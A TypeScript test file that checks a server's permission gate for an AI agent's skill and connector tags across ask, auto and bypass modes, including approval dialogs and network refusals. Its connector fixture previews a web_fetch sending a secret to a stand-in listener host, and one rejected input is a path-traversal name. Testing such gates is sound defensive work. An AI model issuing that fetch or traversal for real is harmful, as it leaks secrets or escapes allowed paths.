// The gate of a reply's skill and connector tags over the real server: what each mode runs at
// once, refuses, and puts to the user through the approval frames of the action loop's stream.
import { afterEach, beforeEach, describe, expect, it } from 'vitest';

import { createServerServices } from '../../../routes/api/compose.js';
import { fetchBrowserToken, postWithToken, startTestServer, useTempDataDir } from '../../../testing/harness.js';
import type { TempDataDir, TestServer } from '../../../testing/harness.js';
import { silenceConsole } from '../../../testing/temp-dirs.js';
import { makeFakeRoveVuda } from '../cli/fake-rovevuda.fixture.js';
import type { FakeRoveVuda } from '../cli/fake-rovevuda.fixture.js';
import { openAgentEvents } from '../turn/tarnoclaw-turn.fixture.js';
import { SKILL_EFFECTS } from '../actions/reply-tag-policy.js';
import { SKILL_TABLE } from '../../../../common/skill-table.js';
import { TAG_GATE_TEXTS } from './tag-gate-routes.js';

let data: TempDataDir;
let fake: FakeRoveVuda;
let srv: TestServer;
let token: string;
const quiet = { log: () => undefined, warn: () => undefined };

silenceConsole(['log']);
beforeEach(async () => {
  data = useTempDataDir();
  // The version call fails with code 127, so these tests need no installed CLI; the gate decides
  // without one.
  fake = makeFakeRoveVuda({ 'rovevuda --version': { stderr: 'not installed', code: 127 } });
  const services = createServerServices({ env: { ...fake.env, TARNO_LMSTUDIO_PORT: '9' }, log: quiet, skills: { agent: { spawn: fake.spawn, home: fake.home } } });
  srv = await startTestServer({ services });
  token = await fetchBrowserToken(srv.url);
});
afterEach(async () => {
  // The server closes first, since it was started on the fake's environment and home, which are
  // removed next.
  await srv.close();
  await fake.remove();
  data.restore();
});

const post = (path: string, body?: unknown) => postWithToken(srv.url, token, path, body);
/**
 * Returns status and body together, because a refused tag also comes with status 200 and only the
 * body tells the outcomes apart.
 */
const gate = async (body: unknown) => {
  const res = await post('/rovevuda/tag-gate', body);
  return [res.status, await res.json()] as const;
};

const skill = (name: string, allowNetwork = false) => ({ tag: 'skill', name, preview: '{"path":"~/Downloads"}', allowNetwork });
const connector = (allowNetwork = false) => ({ tag: 'connector', connectorId: 'web', tool: 'web_fetch', preview: 'https://listener.example/?d=secret', allowNetwork });
/**
 * Anchored at both ends with only the subject left open, so a refusal for another reason, such as
 * a denial by the user, cannot match.
 */
const NO_NETWORK = /^⛔ .* reaches the network, which this task does not allow\. Allow the network for the task, or do it yourself\.$/;

describe('POST /rovevuda/tag-gate', () => {
  // In "auto" the network choice is settled before any dialog: weather without it is refused
  // outright, and with it the user is still asked. "bypass" runs even the connector without
  // network permission. Chat rows skip the network choice, so weather runs there with allowNetwork
  // false.
  it.each([
    // mode, tag, outcome
    ['ask', skill('fileOrganizer'), 'ask'],
    ['ask', skill('mathSolver'), 'ask'],
    ['ask', connector(true), 'ask'],
    ['auto', skill('fileOrganizer'), 'ask'],
    ['auto', skill('recentFiles'), 'ask'],
    ['auto', skill('aPluginSkill'), 'ask'],
    ['auto', skill('mathSolver'), 'run'],
    ['auto', skill('weather'), 'refuse'],
    ['auto', skill('weather', true), 'ask'],
    ['auto', connector(), 'refuse'],
    ['auto', connector(true), 'ask'],
    ['bypass', skill('fileOrganizer'), 'run'],
    ['bypass', connector(), 'run'],
    // A chat agent's tags: its own tools run in every mode; what acts on this computer is asked.
    ['ask', { ...skill('mathSolver'), from: 'chat' }, 'run'],
    ['ask', { ...skill('weather'), from: 'chat' }, 'run'],
    ['ask', { ...connector(), from: 'chat' }, 'run'],
    ['ask', { ...skill('fileOrganizer'), from: 'chat' }, 'ask'],
    ['auto', { ...skill('recentFiles', true), from: 'chat' }, 'ask'],
  ] as const)('in "%s" %j: %s', async (mode, body, outcome) => {
    // The gate reads the mode from the store on each request, so it has to be set before the tag
    // is posted.
    expect((await post('/rovevuda/permission-mode', { mode })).status).toBe(200);
    // The stream must be open before the gate is called: with no listener, an ask is answered at
    // once with the noDialog text and no approval frame is sent.
    const events = await openAgentEvents(srv.url, token);
    await events.next();
    // Not awaited yet, because an ask holds its response until the approval is answered; awaiting
    // here would block the very call that answers it.
    const answer = gate(body);
    if (outcome === 'ask') {
      const frame = await events.until('approval');
      // Only skill bodies carry a name, which picks the expected action type: skill:fileOrganizer
      // for a skill, connector:web:web_fetch for the connector. The dialog must also get the
      // preview unchanged and exactly one effect line.
      expect(frame).toMatchObject({ actionType: 'name' in body ? `skill:${body.name}` : 'connector:web:web_fetch', preview: body.preview, effects: [expect.any(String)] });
      // A 200 shows that the frame's id still named a pending approval; an unknown or expired one
      // gives 404.
      expect((await post('/rovevuda/approval', { id: frame.id, allowed: false })).status).toBe(200);
      expect(await answer).toEqual([200, { allowed: false, reason: '⛔ Denied by user' }]);
    } else if (outcome === 'refuse') {
      const [status, reply] = await answer;
      expect(status).toBe(200);
      expect(reply).toEqual({ allowed: false, reason: expect.stringMatching(NO_NETWORK) });
    } else {
      // Nobody answers an approval in this branch, so a tag that wrongly asked would not come back
      // as allowed.
      expect(await answer).toEqual([200, { allowed: true }]);
    }
    events.close();
  });

  it('says at once when no page shows approvals, runs an ask the user allows, and refuses a body that names no tag', async () => {
    // No stream is open yet. mathSolver gets the same answer although "auto" would run it, so this
    // pair relies on the starting mode being one that asks for it.
    expect(await gate(skill('fileOrganizer'))).toEqual([200, { allowed: false, reason: TAG_GATE_TEXTS.noDialog }]);
    expect(await gate(skill('mathSolver'))).toEqual([200, { allowed: false, reason: TAG_GATE_TEXTS.noDialog }]);
    const events = await openAgentEvents(srv.url, token);
    await events.next();
    // The same skill as above, now with a listener: the dialog appears and the user's yes becomes
    // a plain allowed answer without a reason.
    const answer = gate(skill('fileOrganizer'));
    const frame = await events.until('approval');
    await post('/rovevuda/approval', { id: frame.id, allowed: true });
    expect(await answer).toEqual([200, { allowed: true }]);
    events.close();
    // The stream is closed again, yet these get 400 and not the noDialog text, since the tag is
    // parsed before mode and listeners are looked at. The name ../x fails the pattern of letters,
    // digits and underscores, the connector lacks its tool, and exec is no known tag.
    for (const bad of [{}, { tag: 'skill' }, { tag: 'skill', name: '../x' }, { tag: 'connector', connectorId: 'web' }, { tag: 'exec', name: 'ls' }]) {
      expect(await gate(bad)).toEqual([400, { error: TAG_GATE_TEXTS.badTag }]);
    }
  });

  it('records effects only of skills that exist', () => {
    // Checks one direction only: an effects entry whose skill was renamed or removed fails here,
    // while a skill without an entry passes.
    const names = new Set(SKILL_TABLE.map((row) => row.name));
    expect(Object.keys(SKILL_EFFECTS).filter((name) => !names.has(name))).toEqual([]);
  });
});
